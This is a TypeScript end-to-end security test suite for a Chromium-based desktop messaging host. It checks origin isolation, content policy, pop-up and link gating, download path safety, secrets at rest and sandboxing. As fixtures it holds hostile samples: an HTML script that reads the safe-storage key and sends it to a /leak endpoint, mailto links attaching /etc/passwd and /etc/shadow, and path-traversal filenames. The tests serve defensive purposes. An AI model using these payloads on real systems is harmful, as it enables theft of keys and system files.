import { createSocket, type Socket } from 'node:dgram';
import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  readFileSync,
  rmSync,
  statSync,
  writeFileSync,
} from 'node:fs';
import { createServer, type Server } from 'node:http';
import { homedir, networkInterfaces, tmpdir } from 'node:os';
import { join } from 'node:path';
import { strFromU8, unzipSync } from 'fflate';
import { chromium, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { driverDisabledFeatures } from '../../src/host/shell/chromium/chromium-shell';
import { startCarrier, type Carrier } from '../carrier';
import { crashConnectionString, crashReports } from '../carrier/services/crash-reports';
import { gatewayState } from '../carrier/services/gateway-state';
import {
  APP_ORIGIN,
  hostAlone,
  plainLog,
  type RawPage,
  RunningHost,
  removeDataDir,
  type spawnHost,
  tempDataDir,
  waitFor,
  withoutGesture,
} from './host-harness';

const FILES_ORIGIN = 'https://files.tavoren.local';
const PIXEL_PNG =
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

const sleep = (ms: number) => new Promise((resolve) => setTimeout(resolve, ms));

/**
 * Loads the page anew and waits for its first screen without lending it a user's gesture, as the
 * test's own page calls would: a pop-up asked for next has no click behind it.
 */
async function freshPage(page: Page): Promise<void> {
  const session = await page.context().newCDPSession(page);
  try {
    await session.send('Page.reload', {});
    await waitFor(async () => {
      const { result } = (await session.send('Runtime.evaluate', {
        expression: `!!document.querySelector('[id$="-loaded"]') && !!window.hostIpc`,
        returnByValue: true,
        userGesture: false,
      })) as { result: { value?: boolean } };
      return result.value ? true : undefined;
    }, 30_000);
  } finally {
    await session.detach().catch(() => undefined);
  }
}

/** A server on loopback that only counts who asked it for what. */
async function countingServer(): Promise<{ server: Server; url: string; hits: string[] }> {
  const hits: string[] = [];
  const server = createServer((request, response) => {
    hits.push(request.url ?? '');
    response.end('<p>foreign</p>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as { port: number };
  return { server, url: `http://127.0.0.1:${port}`, hits };
}

async function udpListener(address: string): Promise<{ socket: Socket; port: number; packets: number[] }> {
  const socket = createSocket(address.includes(':') ? 'udp6' : 'udp4');
  const packets: number[] = [];
  socket.on('message', (message) => packets.push(message.length));
  await new Promise<void>((resolve) => socket.bind(0, address, resolve));
  return { socket, port: socket.address().port, packets };
}

const lanAddress = Object.values(networkInterfaces())
  .flat()
  .find((entry) => entry && entry.family === 'IPv4' && !entry.internal)?.address;

describe('the built host attacked from its own pages', () => {
  let carrier: Carrier;
  let dataDir: string;
  let downloads: string;
  let host: RunningHost;
  let page: Page;

  beforeAll(async () => {
    carrier = await startCarrier();
    dataDir = tempDataDir();
    downloads = mkdtempSync(join(tmpdir(), 'tvrn-e2e-downloads-'));
    host = await RunningHost.launch(dataDir, carrier.url, [
      `--downloads-dir=${downloads}`,
      `--crash-dsn=${crashConnectionString(carrier)}`,
    ]);
    page = await host.windowPage('main');
    await page.waitForSelector('[id$="-loaded"]', { state: 'attached', timeout: 30_000 });
  });

  afterAll(async () => {
    await host?.stop();
    await carrier?.close();
    removeDataDir(dataDir);
    rmSync(downloads, { recursive: true, force: true });
  });

  it('serves saved files on an origin of their own, as downloads unless shown in place, and never as the application', async () => {
    const folder = join(downloads, 'VelloDownloads');
    mkdirSync(folder, { recursive: true });
    const hostile = join(folder, 'saved.html');
    // Framed on the application's origin this page would read the safe-storage key and send it out.
    writeFileSync(
      hostile,
      `<script>parent.hostIpc.invoke('safe-storage-key').then((key) => fetch('${carrier.url}/leak?key=' + key))</script>`,
    );
    writeFileSync(
      join(folder, 'saved.svg'),
      '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>',
    );
    writeFileSync(join(folder, 'pixel.png'), Buffer.from(PIXEL_PNG, 'base64'));

    const headers = new Map<string, Record<string, string>>();
    const record = (response: { url(): string; headers(): Record<string, string> }) => {
      if (response.url().startsWith(FILES_ORIGIN))
        headers.set(response.url().split('/').pop()!, response.headers());
    };
    page.on('response', record);
    const seen = await page.evaluate(
      async ({ folder, files }) => {
        const status = async (url: string) => (await fetch(url)).status;
        const picture = new Image();
        picture.src = `${files}/appdata${folder}/pixel.png`;
        await picture.decode().catch(() => undefined);
        return {
          oldAddress: await status(`/appdata${folder}/saved.html`),
          statuses: await Promise.all(
            ['saved.html', 'saved.svg'].map((name) => status(`${files}/appdata${folder}/${name}`)),
          ),
          shown: picture.naturalWidth,
        };
      },
      { folder, files: FILES_ORIGIN },
    );
    page.off('response', record);
    expect(seen).toEqual({ oldAddress: 404, statuses: [200, 200], shown: 1 });
    for (const name of ['saved.html', 'saved.svg']) {
      expect(headers.get(name)).toMatchObject({
        'content-type': 'application/octet-stream',
        'content-disposition': expect.stringMatching(/^attachment; /),
        'x-content-type-options': 'nosniff',
        'content-security-policy': expect.stringMatching(/^sandbox; default-src 'none'/),
      });
    }
    expect(headers.get('pixel.png')).toMatchObject({
      'content-type': 'image/png',
      'content-disposition': expect.stringMatching(/^inline; /),
    });

    // Framed either way, the saved page runs nothing with the bridge.
    await page.evaluate(
      ({ folder, files }) => {
        for (const src of [`/appdata${folder}/saved.html`, `${files}/appdata${folder}/saved.html`]) {
          const frame = document.createElement('iframe');
          frame.src = src;
          document.body.append(frame);
        }
      },
      { folder, files: FILES_ORIGIN },
    );
    await sleep(1500);
    expect(carrier.requests.filter((request) => request.path.startsWith('/leak'))).toEqual([]);
    await page.evaluate(() => document.querySelectorAll('iframe').forEach((frame) => frame.remove()));
  });

  it('serves the pages under a strict content policy: no inline script, handler or eval, and none of its own code refused', async () => {
    const refusals: string[] = [];
    const listen = (message: { text(): string }) => {
      if (/Content Security Policy/i.test(message.text())) refusals.push(message.text());
    };
    page.on('console', listen);
    await page.reload();
    await page.waitForSelector('[id$="-loaded"]', { state: 'attached', timeout: 30_000 });
    await sleep(500);
    page.off('console', listen);
    expect(refusals).toEqual([]);

    const seen = await page.evaluate(async () => {
      const response = await fetch('/main/index.html');
      const scope = window as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      script.textContent = 'window.__inlineRan = true';
      document.head.append(script);
      document.body.insertAdjacentHTML(
        'beforeend',
        '<img src="data:," onerror="window.__handlerRan = true">',
      );
      let evaluated = false;
      try {
        evaluated = (0, eval)('true') as boolean;
      } catch {
        evaluated = false;
      }
      await new Promise((resolve) => setTimeout(resolve, 300));
      return {
        policy: response.headers.get('content-security-policy') ?? '',
        nosniff: response.headers.get('x-content-type-options'),
        referrer: response.headers.get('referrer-policy'),
        permissions: response.headers.get('permissions-policy') ?? '',
        inline: scope['__inlineRan'] === true,
        handler: scope['__handlerRan'] === true,
        evaluated,
      };
    });
    expect(seen).toMatchObject({
      nosniff: 'nosniff',
      referrer: 'no-referrer',
      inline: false,
      handler: false,
      evaluated: false,
    });
    expect(seen.policy).toContain("script-src 'self'");
    expect(seen.policy).toContain("frame-ancestors 'self'");
    expect(seen.permissions).toContain('camera=(self)');
  });

  it("lets page code reach the carrier's servers only: a fetch and a picture of another loopback port are refused", async () => {
    const foreign = await countingServer();
    try {
      const seen = await page.evaluate(
        async ({ foreignUrl, carrierUrl }) => {
          const refused: string[] = [];
          document.addEventListener('securitypolicyviolation', (event) =>
            refused.push(event.effectiveDirective),
          );
          const fetched = await fetch(`${foreignUrl}/fetch`).then(
            () => 'answered',
            () => 'refused',
          );
          const picture = await new Promise((resolve) => {
            const image = new Image();
            image.onload = () => resolve('loaded');
            image.onerror = () => resolve('refused');
            image.src = `${foreignUrl}/pixel.png`;
          });
          const carrier = await fetch(`${carrierUrl}/status`).then((response) => response.status);
          return { fetched, picture, carrier, refused: refused.sort() };
        },
        { foreignUrl: foreign.url, carrierUrl: carrier.url },
      );
      expect(seen).toEqual({
        fetched: 'refused',
        picture: 'refused',
        carrier: 200,
        refused: ['connect-src', 'img-src'],
      });
      expect(foreign.hits).toEqual([]);
    } finally {
      foreign.server.close();
    }
  });

  it('grants the camera, the microphone and notifications to the application only, never to a frame of another origin', async () => {
    // The content policy already keeps other frames out; this takes it away to test the grants alone.
    const session = await page.context().newCDPSession(page);
    await session.send('Page.enable');
    await session.send('Page.setBypassCSP', { enabled: true });
    await page.route('https://elsewhere.test/**', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<p>elsewhere</p>' }),
    );
    await page.reload();
    await page.waitForSelector('[id$="-loaded"]', { state: 'attached', timeout: 30_000 });
    await page.evaluate(
      () =>
        new Promise((resolve) => {
          const frame = document.createElement('iframe');
          frame.allow = 'camera *; microphone *';
          frame.src = 'https://elsewhere.test/frame';
          frame.onload = resolve;
          document.body.append(frame);
        }),
    );
    const probe = () => async () => {
      let media: string;
      try {
        const stream = await navigator.mediaDevices.getUserMedia({ audio: true, video: true });
        media = `granted ${stream.getTracks().length}`;
        stream.getTracks().forEach((track) => track.stop());
      } catch (error) {
        media = (error as Error).name;
      }
      let shown: string;
      try {
        new Notification('e2e');
        shown = 'shown';
      } catch {
        shown = 'refused';
      }
      return { media, notification: Notification.permission, shown };
    };
    const frame = page.frames().find((candidate) => candidate.url().startsWith('https://elsewhere.test/'))!;
    expect(await frame.evaluate(probe())).toEqual({
      media: 'NotAllowedError',
      notification: 'denied',
      shown: 'refused',
    });
    expect(await page.evaluate(probe())).toMatchObject({ media: 'granted 2', notification: 'granted' });
    await page.unroute('https://elsewhere.test/**');
    await session.send('Page.setBypassCSP', { enabled: false });
    await session.detach();
    await page.reload();
  });

  it('gives the microphone to no page of another origin in test mode either', async () => {
    const foreign = await countingServer();
    const other = await page.context().newPage();
    try {
      await other.goto(`${foreign.url}/talk`);
      const asked = await other.evaluate(() =>
        Promise.race([
          navigator.mediaDevices.getUserMedia({ audio: true }).then(
            (stream) => {
              stream.getTracks().forEach((track) => track.stop());
              return 'granted';
            },
            (error: Error) => error.name,
          ),
          // A prompt nobody answers grants nothing either.
          new Promise((resolve) => setTimeout(() => resolve('unanswered'), 5000)),
        ]),
      );
      expect(asked).not.toBe('granted');
      expect(
        await page.evaluate(() =>
          navigator.permissions.query({ name: 'microphone' as PermissionName }).then((state) => state.state),
        ),
      ).toBe('granted');
    } finally {
      await other.close();
      foreign.server.close();
    }
  });

  it('reports breadcrumbs without address queries, exports logs without the home folder, and keeps forged lines on one line', async () => {
    await freshPage(page);
    await withoutGesture(page, `window.open('http://127.0.0.1:9/p?access_token=BREADCRUMB-SECRET')`);
    await page.evaluate(() => {
      window.hostIpc.send('open-external-link', 'file:///x\n01/01/2020 00:00:00.000 :: forged entry');
      window.hostIpc.send('route-loaded', { route: 'leak-check', isJSError: true });
    });
    const report = await waitFor(
      () =>
        crashReports(carrier).events.find(
          (event) => event['message'] === 'Possible White Screen in leak-check',
        ),
      15_000,
    );
    const crumbs = JSON.stringify(report['breadcrumbs']);
    expect(crumbs).toContain('http://127.0.0.1:9/p');
    expect(crumbs).not.toContain('BREADCRUMB-SECRET');

    const archive = await page.evaluate(
      () =>
        new Promise<string>((resolve, reject) => {
          window.hostIpc.on('archive-success', (_event, value) =>
            resolve((value as { dataUrl: string }).dataUrl),
          );
          window.hostIpc.on('archive-failed', () => reject(new Error('archive-failed')));
          window.hostIpc.send('share-logs-from-disk', { ignoreNetLogs: true });
        }),
    );
    const entries = unzipSync(Buffer.from(archive.split(',')[1]!, 'base64'));
    const text = Object.values(entries)
      .map((bytes) => strFromU8(bytes))
      .join('\n');
    expect(text).toContain('Folders: home ~');
    expect(text).not.toContain(homedir());
    // The export deciphers line by line: a quoted line break must not turn into an entry of its own.
    expect(text).toContain('forged entry');
    expect(
      text.split(/\r?\n/).filter((line) => line.startsWith('01/01/2020 00:00:00.000 :: forged')),
    ).toEqual([]);
  });

  it.skipIf(!lanAddress)('keeps peer connections of the local environment on loopback', async () => {
    const lan = await udpListener(lanAddress!);
    const loopback = await udpListener('127.0.0.1');
    try {
      await page.evaluate(
        async ({ targets }) => {
          const connection = new RTCPeerConnection({
            iceServers: [{ urls: `stun:${targets[0]!.address}:${targets[0]!.port}` }],
          });
          connection.createDataChannel('probe');
          const offer = await connection.createOffer();
          await connection.setLocalDescription(offer);
          const candidates = targets.map(
            ({ address, port }, n) => `a=candidate:${n + 1} 1 udp 2122260223 ${address} ${port} typ host\r\n`,
          );
          const answer = offer.sdp!.replace('a=setup:actpass', 'a=setup:active') + candidates.join('');
          await connection.setRemoteDescription({ type: 'answer', sdp: answer });
          await connection.addIceCandidate({
            candidate: `candidate:9 1 udp 2122260223 ${targets[0]!.address} ${targets[0]!.port} typ host`,
            sdpMid: '0',
            sdpMLineIndex: 0,
          });
          (window as unknown as { __probe: RTCPeerConnection }).__probe = connection;
        },
        {
          targets: [
            { address: lanAddress!, port: lan.port },
            { address: '127.0.0.1', port: loopback.port },
          ],
        },
      );
      await waitFor(() => (loopback.packets.length > 0 ? true : undefined), 10_000);
      await sleep(2000);
      expect(lan.packets).toEqual([]);
    } finally {
      await page.evaluate(() => (window as unknown as { __probe?: RTCPeerConnection }).__probe?.close());
      lan.socket.close();
      loopback.socket.close();
    }
  });

  it('reports what the page leaves unhandled once each, its numbers masked: a throw, and a rejection outside the framework', async () => {
    const reported = () =>
      crashReports(carrier)
        .events.map((event) => JSON.stringify(event))
        .filter((text) => text.includes('in the page for'));
    await page.evaluate(() => {
      setTimeout(() => {
        throw new Error('thrown in the page for +819012345678');
      });
      // The page's promises are the framework's zone's: an unhandled one raises no browser event.
      void Promise.reject(new Error('rejected in the page for +819012345678'));
    });
    await waitFor(() => (reported().length >= 2 ? true : undefined), 15_000);
    await sleep(1000);
    const texts = reported();
    expect(texts).toHaveLength(2);
    for (const kind of ['thrown', 'rejected'])
      expect(texts.filter((text) => text.includes(`${kind} in the page for +81xxxxxx5678`))).toHaveLength(1);
    expect(texts.join()).not.toContain('9012345678');
  });
});

/** Every file of a folder tree, read whole. */
function everyFile(folder: string): { path: string; bytes: Buffer }[] {
  const files: { path: string; bytes: Buffer }[] = [];
  for (const name of readdirSync(folder, { recursive: true }) as string[]) {
    const path = join(folder, name);
    try {
      if (statSync(path).isFile()) files.push({ path: name, bytes: readFileSync(path) });
    } catch {
      // Gone while walking.
    }
  }
  return files;
}

describe('secrets at rest in the browser profile', () => {
  let carrier: Carrier;
  let dataDir: string;
  let host: RunningHost | undefined;

  beforeAll(async () => {
    carrier = await startCarrier();
    dataDir = tempDataDir();
    host = await RunningHost.launch(dataDir, carrier.url);
  });

  afterAll(async () => {
    await host?.stop();
    await carrier?.close();
    removeDataDir(dataDir);
  });

  it('keeps no token, refresh token or gateway session id in plain text anywhere in the profile after a sign-in', async () => {
    const gateway = gatewayState(carrier);
    const page = await host!.windowPage('main');
    await page.waitForSelector('#intro-loaded', { state: 'attached', timeout: 30_000 });
    await page.click('.intro__start');
    await page.waitForSelector('svg.tvrn-qrcode-block', { timeout: 30_000 });
    const deviceId = await page.evaluate(() => localStorage.getItem('deviceId'));
    const session = [...gateway.qrSessions.values()].filter((entry) => entry.deviceId === deviceId).at(-1)!;
    carrier.phone.scanQrCode(
      JSON.stringify({
        event: 'QR Login',
        ssnId: session.ssnId,
        uuid: deviceId,
        clientType: 'VELLO-Consumer-DC',
        clientVer: (await page.textContent('.qr-view__footer .version'))!.replace(/^\D+/, '').trim(),
      }),
    );
    await page.waitForSelector('#secure-loaded', { state: 'attached', timeout: 45_000 });
    const secrets = [
      ...[...gateway.tokens.values()].flatMap((issued) => [issued.accessToken, issued.refreshToken]),
      ...[...gateway.sessions.values()].map((entry) => entry.sessionId),
    ];
    expect(secrets.length).toBeGreaterThanOrEqual(3);
    await waitFor(
      () => page.evaluate(() => (localStorage.getItem('sid')?.startsWith('v1:') ? true : undefined)),
      10_000,
    );
    await host!.stop();
    host = undefined;

    const profile = join(dataDir, 'chromium-profile');
    expect(existsSync(profile)).toBe(true);
    const found = everyFile(profile).flatMap(({ path, bytes }) =>
      secrets
        .filter((secret) => bytes.includes(secret) || bytes.includes(Buffer.from(secret, 'utf16le')))
        .map((secret) => `${path}: ${secret.slice(0, 6)}…`),
    );
    expect(found).toEqual([]);
  });
});

/** The addresses of the browser's pages, as its DevTools port lists them. */
async function pageAddresses(port: string): Promise<string[]> {
  const list = (await (await fetch(`http://127.0.0.1:${port}/json/list`)).json()) as {
    type: string;
    url: string;
  }[];
  return list.filter((entry) => entry.type === 'page').map((entry) => entry.url);
}

// A DevTools client attached to the browser changes how it behaves (where downloads go, when a new
// window may start loading), so these attacks run with no client but a raw port to the main page.
describe('the host alone: pop-ups and downloads of the main window', () => {
  let carrier: Carrier;
  let downloads: string;
  let alone: Awaited<ReturnType<typeof hostAlone>>;
  let host: Awaited<ReturnType<typeof spawnHost>>;
  let page: RawPage;
  const log = () => plainLog(host.output.join(''));

  beforeAll(async () => {
    carrier = await startCarrier();
    downloads = mkdtempSync(join(tmpdir(), 'tvrn-e2e-downloads-'));
    alone = await hostAlone(carrier.url, [
      `--downloads-dir=${downloads}`,
      `--crash-dsn=${crashConnectionString(carrier)}`,
    ]);
    ({ host, page } = alone);
  });

  afterAll(async () => {
    await alone?.stop();
    await carrier?.close();
    rmSync(downloads, { recursive: true, force: true });
  });

  it('judges a pop-up before it loads, and hands an address outside only after a click', async () => {
    const foreign = await countingServer();
    try {
      await page.evaluate(`(() => {
        window.open(${JSON.stringify(`${foreign.url}/open`)});
        window.open(${JSON.stringify(`${foreign.url}/noopener`)}, '_blank', 'noopener');
        const link = document.createElement('a');
        link.href = ${JSON.stringify(`${foreign.url}/link`)};
        link.target = '_blank';
        document.body.append(link);
        link.click();
        window.open(${JSON.stringify(`${foreign.url}/fragment#part`)});
        // Opened empty, then sent elsewhere by its opener.
        const empty = window.open('about:blank');
        empty.location.href = ${JSON.stringify(`${foreign.url}/later`)};
      })()`);
      await waitFor(
        () => (log().match(/Not opened outside without a user's click/g)?.length === 4 ? true : undefined),
        10_000,
      );
      // Longer than a pop-up's first request waits for a verdict.
      await sleep(2500);
      expect(foreign.hits).toEqual([]);
      expect(log()).not.toContain(`external.openExternal {"url":"${foreign.url}`);

      // A click on a link hands it to the system; the window itself still never loads.
      const clicked = 'http://127.0.0.1:9/clicked';
      await page.evaluate(
        `(() => {
          const link = document.createElement('a');
          link.href = ${JSON.stringify(clicked)};
          link.target = '_blank';
          document.body.append(link);
          link.click();
        })()`,
        true,
      );
      await waitFor(
        () => (log().includes(`external.openExternal {"url":"${clicked}"`) ? true : undefined),
        10_000,
      );
      expect((await pageAddresses(host.port)).filter((url) => url.startsWith('http://127.0.0.1'))).toEqual(
        [],
      );
    } finally {
      foreign.server.close();
    }
  });

  it("hands a link to the system's browser only on a click in its window, and never a mail address that attaches files", async () => {
    const opened = (address: string) => log().includes(`external.openExternal {"url":"${address}"`);
    const refusals = () => log().match(/open-external-link refused/g)?.length ?? 0;
    const refused = async (address: string, setup = '', gesture = false) => {
      const before = refusals();
      await page.evaluate(
        `${setup}; window.hostIpc.send('open-external-link', ${JSON.stringify(address)})`,
        gesture,
      );
      await waitFor(() => (refusals() > before ? true : undefined), 10_000);
    };
    // No click at all; then a page that claims one.
    await refused('http://127.0.0.1:9/no-click');
    await refused(
      'http://127.0.0.1:9/forged-click',
      `Object.defineProperty(Navigator.prototype, 'userActivation', { get: () => ({ isActive: true, hasBeenActive: true }) })`,
    );
    for (const mail of [
      'mailto:care@example.jp?attach=/etc/passwd',
      'mailto:care@example.jp?subject=Logs&Attachment=%2Fetc%2Fshadow',
    ])
      await refused(mail, '', true);
    // A page's own claim of a click is no press the browser saw.
    await refused('http://127.0.0.1:9/claimed-click', '', true);
    // A real click: the link goes out, once for the one press, however many the page asks for on it.
    const before = refusals();
    await page.evaluate(`(() => {
      const button = document.createElement('button');
      button.style.cssText = 'position:fixed;left:0;top:0;width:40px;height:40px;z-index:2147483647';
      button.addEventListener('click', () => {
        for (const n of [1, 2, 3]) window.hostIpc.send('open-external-link', 'http://127.0.0.1:9/clicked-link-' + n);
        button.remove();
      });
      document.body.append(button);
    })()`);
    for (const type of ['mousePressed', 'mouseReleased'])
      await page.send('Input.dispatchMouseEvent', { type, x: 10, y: 10, button: 'left', clickCount: 1 });
    await waitFor(() => (opened('http://127.0.0.1:9/clicked-link-1') ? true : undefined), 10_000);
    await waitFor(() => (refusals() >= before + 2 ? true : undefined), 10_000);
    expect(opened('http://127.0.0.1:9/clicked-link-2') || opened('http://127.0.0.1:9/clicked-link-3')).toBe(
      false,
    );
    expect(log()).not.toMatch(
      /external\.openExternal \{"url":"(http:\/\/127\.0\.0\.1:9\/(no|forged|claimed)-|mailto:)/,
    );
  });

  it('survives pop-ups that never reach a server: no host exception, no crash report', async () => {
    await page.evaluate(`for (let n = 0; n < 10; n++) window.open('http://127.0.0.1:9/unreachable-' + n)`);
    await waitFor(
      () =>
        log().match(/New window asked for: http:\/\/127\.0\.0\.1:9\/unreachable/g)?.length === 10
          ? true
          : undefined,
      10_000,
    );
    await sleep(2500);
    expect(log()).not.toMatch(/Uncaught exception in the host|Unhandled rejection in the host/);
    expect(
      crashReports(carrier).events.filter((event) => /uncaught|unhandled/i.test(JSON.stringify(event))),
    ).toEqual([]);
    expect(await page.evaluate('typeof window.hostIpc')).toBe('object');
    expect(host.child.exitCode).toBeNull();
  });

  it('strips the page markers from requests that leave once the rule is set, sets its origin on every one, and the window still cannot leave', async () => {
    const seen: Record<string, string | string[] | undefined>[] = [];
    const server = createServer((request, response) => {
      if (request.method !== 'OPTIONS') seen.push(request.headers);
      response.setHeader('access-control-allow-origin', '*');
      response.setHeader('access-control-allow-headers', '*');
      response.end('ok');
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    const url = `http://127.0.0.1:${(server.address() as { port: number }).port}`;
    // The content policy keeps the page off this stand-in server; the rule is tested alone here.
    const reloaded = async () => {
      await page.evaluate('window.beforeReload = true; location.reload()');
      await waitFor(
        async () =>
          (await page.evaluate('!window.beforeReload && typeof window.hostIpc === "object"'))
            ? true
            : undefined,
        20_000,
      );
    };
    await page.send('Page.setBypassCSP', { enabled: true });
    await reloaded();
    try {
      await page.evaluate(
        `window.hostIpc.send('set-request-origin', { origin: 'https://gw.example.jp/some/path', flag: true })`,
      );
      await waitFor(
        () => (log().includes('Origin/Referrer: https://gw.example.jp') ? true : undefined),
        10_000,
      );
      await page.evaluate(`Promise.all([
        fetch(${JSON.stringify(`${url}/marked`)}, {
          method: 'POST',
          headers: { 'is-remove-cookie': 'true', isPreviewLink: 'true' },
        }),
        fetch(${JSON.stringify(`${url}/plain`)}),
      ])`);
      expect(seen).toHaveLength(2);
      for (const headers of seen) {
        expect(headers).not.toHaveProperty('is-remove-cookie');
        expect(headers).not.toHaveProperty('ispreviewlink');
        expect(headers).not.toHaveProperty('cookie');
        expect(headers['origin']).toBe('https://gw.example.jp');
        expect(headers['referer']).toBe('https://gw.example.jp/');
      }
      // The browser keeps its own Sec-Fetch-Site whatever the rule sets, so a preview's is not checked.

      // The saved files' route answers before the rule's own hop: the window's guard still decides.
      const before = await page.evaluate('location.href');
      for (const away of [`${FILES_ORIGIN}/appdata/e2e-away.txt`, `${url}/away`]) {
        await page.evaluate(`location.href = ${JSON.stringify(away)}`);
        await waitFor(
          () =>
            log().includes(`WebRequest Error: `) && log().includes(`"url":"${away}"`) ? true : undefined,
          10_000,
        );
        expect(await page.evaluate('location.href')).toBe(before);
      }
      // Neither load reached a server.
      expect(seen).toHaveLength(2);

      // A request no script made (a beacon) is held for the rule's origin only, and a rule set
      // reaches the very next one; script requests are held whatever the rule.
      // Each rule here changes which requests are held: it acts once the browser holds by it.
      const rule = async (payload: string, logged: string) => {
        const count = log().split(logged).length;
        const held = log().split('session.requestsHeld').length;
        await page.evaluate(`window.hostIpc.send('set-request-origin', ${payload})`);
        await waitFor(
          () =>
            log().split(logged).length > count && log().split('session.requestsHeld').length > held
              ? true
              : undefined,
          10_000,
        );
      };
      const sent = async (expression: string) => {
        const count = seen.length;
        await page.evaluate(expression);
        return waitFor(() => (seen.length > count ? seen.at(-1) : undefined), 10_000);
      };
      const beacon = `navigator.sendBeacon(${JSON.stringify(`${url}/beacon`)}, '{}')`;
      expect((await sent(beacon))['origin']).toBe('https://gw.example.jp');
      await rule(`{ flag: false }`, 'No Origin/Referrer is set for this login');
      expect((await sent(beacon))['origin']).toBe(APP_ORIGIN);
      const marked = await sent(
        `void fetch(${JSON.stringify(`${url}/marked`)}, { method: 'POST', headers: { 'is-remove-cookie': 'true' } })`,
      );
      expect(marked).not.toHaveProperty('is-remove-cookie');
      expect(marked['origin']).toBe(APP_ORIGIN);
      await rule(`{ origin: 'https://gw.example.jp', flag: true }`, 'Origin/Referrer: https://gw.example.jp');
      expect((await sent(beacon))['origin']).toBe('https://gw.example.jp');
    } finally {
      server.close();
      await page.send('Page.setBypassCSP', { enabled: false });
      await reloaded();
    }
  });

  it('saves a download of the main window into the download folder and tells the page', async () => {
    const outcome = await page.evaluate(`new Promise((resolve) => {
      window.hostIpc.on('file-save-event', (_event, value) => resolve(value));
      const link = document.createElement('a');
      link.href = URL.createObjectURL(new Blob(['saved by the main window'], { type: 'text/plain' }));
      link.download = 'e2e-main-download.txt';
      document.body.append(link);
      link.click();
    })`);
    expect(outcome).toBe('completed');
    expect(readFileSync(join(downloads, 'VelloDownloads', 'e2e-main-download.txt'), 'utf8')).toBe(
      'saved by the main window',
    );
  });

  // A received file keeps the name its sender gave it; the page hands that name to the download.
  // Chromium drops a page's eleventh download in a row without a click, so the names stay few.
  it('saves a download under any name a peer may give into its folder, and nowhere else', async () => {
    const names = [
      '../../escape.txt',
      'sub/folder\\name.pdf',
      '..',
      '.profile',
      'line\u0001break\n.txt',
      'NUL.pdf',
      `${'資料'.repeat(150)}.pdf`,
      `${'y'.repeat(1000)}.jpg.mediatype`,
    ];
    const before = readdirSync(downloads).sort();
    const folders = ['VelloDownloads', 'VelloMedia'].map((name) => join(downloads, name));
    const count = () => folders.reduce((sum, folder) => sum + readdirSync(folder).length, 0);
    const outcomes: unknown[] = [];
    for (const name of names) {
      const saved = count();
      outcomes.push(
        await page.evaluate(`new Promise((resolve) => {
          window.hostIpc.on('file-save-event', function once(_event, value) {
            window.hostIpc.removeListener?.('file-save-event', once);
            resolve(value);
          });
          const link = document.createElement('a');
          link.href = URL.createObjectURL(new Blob(['from a peer'], { type: 'text/plain' }));
          link.download = ${JSON.stringify(name)};
          document.body.append(link);
          link.click();
          link.remove();
        })`),
      );
      expect(count(), name.slice(0, 40)).toBe(saved + 1);
    }
    expect(outcomes).toEqual(names.map(() => 'completed'));
    expect(readdirSync(downloads).sort()).toEqual(before);
    expect(existsSync(join(downloads, '..', 'escape.txt'))).toBe(false);
    for (const folder of folders)
      for (const file of readdirSync(folder)) expect(Buffer.byteLength(file)).toBeLessThanOrEqual(255);
  });
});

/** The processes under `root`, each with its command line and its "Seccomp:" mode. */
function processesUnder(root: number): { pid: number; command: string; seccomp: string | undefined }[] {
  const parents = new Map<number, number>();
  for (const entry of readdirSync('/proc')) {
    if (!/^\d+$/.test(entry)) continue;
    try {
      // The name in brackets may hold blanks; the parent is the second field after it.
      const stat = readFileSync(`/proc/${entry}/stat`, 'utf8');
      parents.set(Number(entry), Number(stat.slice(stat.lastIndexOf(')') + 2).split(' ')[1]));
    } catch {
      // gone meanwhile
    }
  }
  const under = new Set([root]);
  for (let grown = true; grown;) {
    grown = false;
    for (const [pid, parent] of parents)
      if (under.has(parent) && !under.has(pid)) grown = under.add(pid) !== undefined;
  }
  return [...under].flatMap((pid) => {
    try {
      const command = readFileSync(`/proc/${pid}/cmdline`, 'utf8').split('\0').join(' ');
      const seccomp = /^Seccomp:\s*(\d)/m.exec(readFileSync(`/proc/${pid}/status`, 'utf8'))?.[1];
      return [{ pid, command, seccomp }];
    } catch {
      return [];
    }
  });
}

describe("the browser's command line and Chromium's sandbox", () => {
  const root = process.getuid?.() === 0;
  let carrier: Carrier;
  let alone: Awaited<ReturnType<typeof hostAlone>>;

  beforeAll(async () => {
    carrier = await startCarrier();
    alone = await hostAlone(carrier.url);
  });

  afterAll(async () => {
    await alone?.stop();
    await carrier?.close();
  });

  const logged = (text: string) =>
    waitFor(() => (plainLog(alone.host.output.join('')).includes(text) ? true : undefined), 20_000);
  const renderers = () =>
    processesUnder(alone.host.child.pid!).filter(({ command }) => command.includes('--type=renderer'));

  it("starts the browser with one feature list that keeps the driver's own", () => {
    const browser = processesUnder(alone.host.child.pid!).find(
      ({ command }) => command.includes('--remote-debugging-pipe') && !command.includes('--type='),
    )!;
    const lists = browser.command.split(' ').filter((arg) => arg.startsWith('--disable-features='));
    expect(lists).toHaveLength(1);
    const features = lists[0]!.slice('--disable-features='.length).split(',');
    expect(features).toEqual(
      expect.arrayContaining([...driverDisabledFeatures(chromium, true)!.features, 'Translate']),
    );
  });

  // Chromium refuses its sandbox to root, so this runs only for another user (CI runs as root).
  it.skipIf(root)('runs every renderer under its seccomp filter for a user other than root', async () => {
    await waitFor(() => (renderers().length > 0 ? true : undefined), 10_000);
    expect(renderers().map(({ seccomp }) => seccomp)).toEqual(renderers().map(() => '2'));
    await logged('browser.sandbox {"on":true');
  });

  it.skipIf(!root)('says in the log that it runs without the sandbox as root, and why', async () => {
    await logged(
      'browser.sandbox {"on":false,"reason":"running as root, where Chromium refuses its sandbox"',
    );
  });
});
